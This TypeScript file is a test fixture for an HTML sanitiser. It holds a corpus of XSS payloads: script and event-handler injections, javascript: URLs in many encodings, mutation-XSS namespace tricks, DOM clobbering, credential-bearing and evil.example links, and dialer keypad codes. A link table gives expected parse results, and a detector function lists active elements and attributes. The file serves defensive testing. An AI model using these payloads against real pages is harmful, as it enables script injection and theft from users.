/**
 * Hostile fragments of server HTML, for every screen that shows it: each one
 * tries to run script, leave the app, or smuggle in active markup. Whatever
 * renders them must leave nothing that `activeContent` finds.
 */
export interface HostileFragment {
  readonly name: string;
  readonly html: string;
}

export const HOSTILE_CORPUS: readonly HostileFragment[] = [
  { name: 'script element', html: '<p>Hola</p><script>window.__pwned = 1</script>' },
  { name: 'script in upper case', html: '<SCRIPT SRC="https://evil.example/x.js"></SCRIPT>' },
  { name: 'event attribute on an image', html: '<img src="x" onerror="window.__pwned = 1">' },
  { name: 'event attribute on a block', html: '<div onclick="window.__pwned = 1">Clica</div>' },
  { name: 'body onload', html: '<body onload="window.__pwned = 1"><p>text</p></body>' },
  { name: 'details ontoggle', html: '<details open ontoggle="window.__pwned = 1">x</details>' },
  { name: 'javascript: link', html: '<a href="javascript:window.__pwned = 1">Enllaç</a>' },
  { name: 'javascript: in mixed case', html: '<a href="JaVaScRiPt:window.__pwned=1">x</a>' },
  { name: 'javascript: after blanks', html: '<a href="  \njavascript:window.__pwned=1">x</a>' },
  {
    name: 'javascript: with a tab inside',
    html: '<a href="jav&#x09;ascript:window.__pwned=1">x</a>',
  },
  {
    name: 'javascript: with a newline inside',
    html: '<a href="java\nscript:window.__pwned=1">x</a>',
  },
  {
    name: 'javascript: as decimal entities',
    html: '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;window.__pwned=1">x</a>',
  },
  {
    name: 'javascript: as hex entities without semicolons',
    html: '<a href="&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A;window.__pwned=1">x</a>',
  },
  {
    name: 'javascript: with a named colon',
    html: '<a href="javascript&colon;window.__pwned=1">x</a>',
  },
  {
    name: 'javascript: after a control character',
    html: '<a href="&#1;javascript:window.__pwned=1">x</a>',
  },
  { name: 'javascript: percent-encoded', html: '<a href="%6Aavascript:window.__pwned=1">x</a>' },
  { name: 'javascript: on an image', html: '<img src="javascript:window.__pwned=1">' },
  { name: 'javascript: in srcset', html: '<img srcset="javascript:window.__pwned=1 1x">' },
  {
    name: 'data: link',
    html: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
  },
  {
    name: 'data: picture',
    html: '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">',
  },
  { name: 'vbscript: link', html: '<a href="vbscript:msgbox(1)">x</a>' },
  { name: 'file: link', html: '<a href="file:///etc/passwd">x</a>' },
  { name: 'relative link into the app', html: '<a href="/login">Surt</a>' },
  { name: 'iframe', html: '<iframe src="https://evil.example"></iframe>' },
  { name: 'iframe srcdoc', html: '<iframe srcdoc="<script>window.__pwned=1</script>"></iframe>' },
  {
    name: 'object and embed',
    html: '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x">',
  },
  {
    name: 'form with a formaction',
    html: '<form action="https://evil.example"><input name="password"><button formaction="javascript:window.__pwned=1">Envia</button></form>',
  },
  { name: 'svg onload', html: '<svg onload="window.__pwned=1"><circle r="4"/></svg>' },
  { name: 'script inside svg', html: '<svg><script>window.__pwned=1</script></svg>' },
  {
    name: 'svg link with xlink:href',
    html: '<svg><a xlink:href="javascript:window.__pwned=1"><text y="20">x</text></a></svg>',
  },
  {
    name: 'svg animate that rewrites a link',
    html: '<svg><a><animate attributeName="href" values="javascript:window.__pwned=1"/><text y="20">x</text></a></svg>',
  },
  {
    name: 'svg foreignObject',
    html: '<svg><foreignObject><img src="x" onerror="window.__pwned=1"></foreignObject></svg>',
  },
  { name: 'math with a link', html: '<math href="javascript:window.__pwned=1"><mi>x</mi></math>' },
  {
    name: 'math namespace confusion',
    html: '<math><mtext><table><mglyph><style><img src="x" onerror="window.__pwned=1">',
  },
  {
    name: 'noscript title break-out',
    html: '<noscript><p title="</noscript><img src=x onerror=window.__pwned=1>"></p></noscript>',
  },
  { name: 'template content', html: '<template><script>window.__pwned=1</script></template>' },
  {
    name: 'style element',
    html: '<style>@import "https://evil.example/x.css"; body{display:none}</style>',
  },
  { name: 'style attribute', html: '<p style="background:url(javascript:window.__pwned=1)">x</p>' },
  {
    name: 'meta refresh',
    html: '<meta http-equiv="refresh" content="0;url=javascript:window.__pwned=1">',
  },
  { name: 'base element', html: '<base href="https://evil.example/"><a href="x">x</a>' },
  { name: 'link element', html: '<link rel="stylesheet" href="https://evil.example/x.css">' },
  { name: 'target on a link', html: '<a href="https://orvia.example" target="_top">x</a>' },
  // DOM clobbering: names and ids would shadow the page's own globals and fields.
  {
    name: 'a form that clobbers a global',
    html: '<form id="orviaDevice" name="environment"><input name="URL_SERVER" value="https://evil.example"></form>',
  },
  {
    name: 'an image named after a document field',
    html: '<img name="cookie" src="https://orvia.example/a.png"><img name="getElementById" src="x">',
  },
  {
    name: 'a link that would set the flag',
    html: '<a id="__pwned" href="https://orvia.example">x</a>',
  },
  { name: 'an image id', html: '<img id="__pwned" src="https://orvia.example/a.png" alt="x">' },
  {
    name: "clobbering through a form's fields",
    html: '<form name="body"><img name="appendChild"><img name="parentNode"></form>',
  },
  // Current mutation forms: markup that parses one way and serialises into another.
  {
    name: 'svg style namespace confusion',
    html: '<svg></p><style><a id="</style><img src=1 onerror=window.__pwned=1>">',
  },
  {
    name: 'math mglyph style confusion',
    html: '<math><mi><mglyph><svg><mtext><style><img src=x onerror=window.__pwned=1></style></mtext></svg></mglyph></mi></math>',
  },
  {
    name: 'nested forms across math',
    html: '<form><math><mtext></form><form><mglyph><style></math><img src onerror=window.__pwned=1>',
  },
  {
    name: 'headings and links across math',
    html: '<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=\'window.__pwned=1\'>"></style></h1>',
  },
  {
    name: 'svg desc with an HTML break-out',
    html: '<svg><desc><p><style><img src=x onerror=window.__pwned=1></style></p></desc></svg>',
  },
  {
    name: 'noscript style break-out',
    html: '<noscript><style></noscript><img src=x onerror="window.__pwned=1"></style></noscript>',
  },
  {
    name: 'xmp break-out',
    html: '<xmp><p title="</xmp><img src=x onerror=window.__pwned=1>"></xmp>',
  },
  {
    name: 'listing break-out',
    html: '<listing><p title="</listing><img src=x onerror=window.__pwned=1>"></listing>',
  },
  {
    name: 'textarea break-out',
    html: '<textarea><p title="</textarea><img src=x onerror=window.__pwned=1>"></textarea>',
  },
  {
    name: 'title break-out',
    html: '<title><p title="</title><img src=x onerror=window.__pwned=1>"></title>',
  },
  {
    name: 'noembed break-out',
    html: '<noembed><p title="</noembed><img src=x onerror=window.__pwned=1>"></noembed>',
  },
  {
    name: 'noframes break-out',
    html: '<noframes><p title="</noframes><img src=x onerror=window.__pwned=1>"></noframes>',
  },
  {
    name: 'plaintext swallowing what follows',
    html: '<plaintext><img src=x onerror=window.__pwned=1>',
  },
  { name: 'comment break-out', html: '<!--><img src=x onerror=window.__pwned=1>-->' },
  { name: 'comment ended with --!>', html: '<!-- --!><img src=x onerror=window.__pwned=1> -->' },
  {
    name: 'comment inside an attribute',
    html: '<p title="<!--"><img src=x onerror=window.__pwned=1>-->"</p>',
  },
  { name: 'CDATA in HTML', html: '<![CDATA[><img src=x onerror=window.__pwned=1>]]>' },
  { name: 'CDATA in svg', html: '<svg><![CDATA[><img src=x onerror=window.__pwned=1>]]></svg>' },
  {
    name: 'processing instruction',
    html: '<?xml-stylesheet ><img src=x onerror=window.__pwned=1 ?>',
  },
  {
    name: 'processing instruction in svg',
    html: '<svg><?x ><img src=x onerror=window.__pwned=1 ?></svg>',
  },
  // Schemes that open something other than a web page.
  {
    name: 'intent: link',
    html: '<a href="intent://scan/#Intent;scheme=zxing;package=com.evil;end">x</a>',
  },
  {
    name: 'capacitor: link',
    html: '<a href="capacitor://localhost/_capacitor_file_/data/x">x</a>',
  },
  { name: 'blob: link', html: '<a href="blob:https://orvia.example/0b3c5d7e-1f2a">x</a>' },
  { name: 'blob: picture', html: '<img src="blob:https://orvia.example/0b3c5d7e-1f2a">' },
  // Credentials travel to whoever the address names.
  { name: 'credentials in a link', html: '<a href="https://user:pass@evil.example/">x</a>' },
  {
    name: 'a host disguised as a user name',
    html: '<a href="https://orvia.example@evil.example/">x</a>',
  },
  { name: 'credentials in a picture', html: '<img src="https://user:pass@evil.example/a.png">' },
  // Mail and phone links that try to become more than one address or number.
  { name: 'mailto with a malformed escape', html: '<a href="mailto:%E0%A4%A">x</a>' },
  { name: 'tel with a malformed escape', html: '<a href="tel:%ZZ">x</a>' },
  {
    name: 'mailto with an encoded copy',
    html: '<a href="mailto:a@orvia.example%3Fcc%3Dboss@evil.example">x</a>',
  },
  {
    name: 'mailto with an encoded body',
    html: '<a href="mailto:a@orvia.example%26body%3Dhola">x</a>',
  },
  {
    name: 'mailto with two recipients',
    html: '<a href="mailto:a@orvia.example%2Cb@evil.example">x</a>',
  },
  {
    name: 'mailto encoded twice',
    html: '<a href="mailto:a%2540evil.example%253Fcc%253Dboss@orvia.example">x</a>',
  },
  { name: 'keypad code in a tel link', html: '<a href="tel:*%2321%23">Truca</a>' },
  { name: 'call forwarding in a tel link', html: '<a href="tel:**21*600100200%23">Truca</a>' },
  { name: 'tel encoded twice', html: '<a href="tel:%252B34%2520600%2520000%2520000">x</a>' },
  { name: 'javascript: encoded twice', html: '<a href="%256Aavascript:window.__pwned=1">x</a>' },
  { name: 'unclosed markup', html: '<p><b><a href="javascript:window.__pwned=1">x' },
];

/**
 * Links of server HTML and what a tap on each opens: nothing, or exactly one
 * web address, mail address or number. A link that does not parse opens nothing.
 */
export const HOSTILE_LINKS: readonly (readonly [string, SafeLinkCase | null])[] = [
  ['mailto:%E0%A4%A', null],
  ['tel:%ZZ', null],
  ['mailto:a@orvia.example%3Fcc%3Dboss@evil.example', null],
  ['mailto:a@orvia.example%26body%3Dhola', null],
  ['mailto:a@orvia.example%2Cb@evil.example', null],
  ['mailto:a@orvia.example,b@evil.example', null],
  ['mailto:a%2540evil.example%253Fcc%253Dboss@orvia.example', null],
  ['mailto:%2561@orvia.example', null],
  ['mailto:a%0Ab@orvia.example', null],
  ['mailto:orvia.example', null],
  ['mailto:', null],
  ['tel:%252B34%2520600', null],
  ['tel:600;ext=1', null],
  ['tel:abc', null],
  // Keypad codes: the dialer runs them (call forwarding, the phone's identity).
  ['tel:*123%23', null],
  ['tel:*%2321%23', null],
  ['tel:**21*600100200%23', null],
  ['tel:%23%2306%23', null],
  ['tel:', null],
  ['https://user:pass@evil.example/', null],
  ['https://orvia.example@evil.example/', null],
  ['http://:pass@evil.example/', null],
  ['intent://scan/#Intent;scheme=zxing;end', null],
  ['capacitor://localhost/_capacitor_file_/x', null],
  ['blob:https://orvia.example/0b3c', null],
  ['javascript:alert(1)', null],
  [' JAVASCRIPT:alert(1)', null],
  ['data:text/html,x', null],
  ['vbscript:x', null],
  ['/home', null],
  // What a link may open, decoded once.
  ['mailto:comunicacio@orvia.example', { kind: 'mail', address: 'comunicacio@orvia.example' }],
  ['mailto:o%27brien@orvia.example', { kind: 'mail', address: "o'brien@orvia.example" }],
  // Headers after the address are dropped, never handed on.
  [
    'mailto:a@orvia.example?cc=boss@evil.example&body=x',
    { kind: 'mail', address: 'a@orvia.example' },
  ],
  ['tel:%2B34%20600', { kind: 'dial', number: '+34 600' }],
  ['tel:+34 (93) 410-02-01', { kind: 'dial', number: '+34 (93) 410-02-01' }],
  ['HTTPS://orvia.example', { kind: 'web', url: 'https://orvia.example/' }],
];

/** The shape of what a link opens (as `SafeLink` of links.ts). */
export type SafeLinkCase =
  | { kind: 'web'; url: string }
  | { kind: 'mail'; address: string }
  | { kind: 'dial'; number: string };

/** Fragments that must come through with their safe links intact. */
export const SAFE_FRAGMENTS: readonly HostileFragment[] = [
  { name: 'web link', html: '<p>Vegeu <a href="https://orvia.example/noticies">el web</a>.</p>' },
  { name: 'mail link', html: '<a href="mailto:comunicacio@orvia.example">Escriu-nos</a>' },
  { name: 'phone link', html: '<a href="tel:+34934100201">Truca</a>' },
];

/**
 * What is still active in rendered server HTML: elements that run or submit,
 * event attributes, styles, names and ids that clobber the page's globals,
 * addresses other than web, mail and phone, and addresses with credentials.
 * An empty list means the markup is inert. Self-contained, so the end-to-end
 * tests can run it in the page itself.
 */
export function activeContent(root: ParentNode): string[] {
  const activeElements = new Set([
    'script',
    'iframe',
    'frame',
    'frameset',
    'object',
    'embed',
    'form',
    'input',
    'button',
    'textarea',
    'select',
    'svg',
    'math',
    'style',
    'link',
    'meta',
    'base',
    'template',
    'noscript',
    'noembed',
    'noframes',
    'title',
    'xmp',
    'plaintext',
  ]);
  const urlAttributes = new Set([
    'href',
    'src',
    'xlink:href',
    'action',
    'formaction',
    'srcset',
    'data',
  ]);
  const safeUrl = /^(?:https?:|mailto:|tel:)/i;
  const withCredentials = (value: string) => {
    try {
      const url = new URL(value.trim());
      return url.username !== '' || url.password !== '';
    } catch {
      return false;
    }
  };
  const found: string[] = [];
  for (const el of Array.from(root.querySelectorAll('*'))) {
    const tag = el.localName.toLowerCase();
    if (activeElements.has(tag)) found.push(`<${tag}>`);
    for (const attr of Array.from(el.attributes)) {
      const name = attr.name.toLowerCase();
      if (name.startsWith('on')) found.push(`${tag}[${name}]`);
      else if (['style', 'target', 'srcdoc', 'id', 'name'].includes(name)) {
        found.push(`${tag}[${name}]`);
      } else if (urlAttributes.has(name) && !safeUrl.test(attr.value.trim())) {
        found.push(`${tag}[${name}=${attr.value}]`);
      } else if (urlAttributes.has(name) && withCredentials(attr.value)) {
        found.push(`${tag}[${name}] with credentials`);
      } else if (tag === 'img' && name === 'src' && !/^https?:/i.test(attr.value.trim())) {
        found.push(`img[src=${attr.value}]`);
      }
    }
  }
  return found;
}
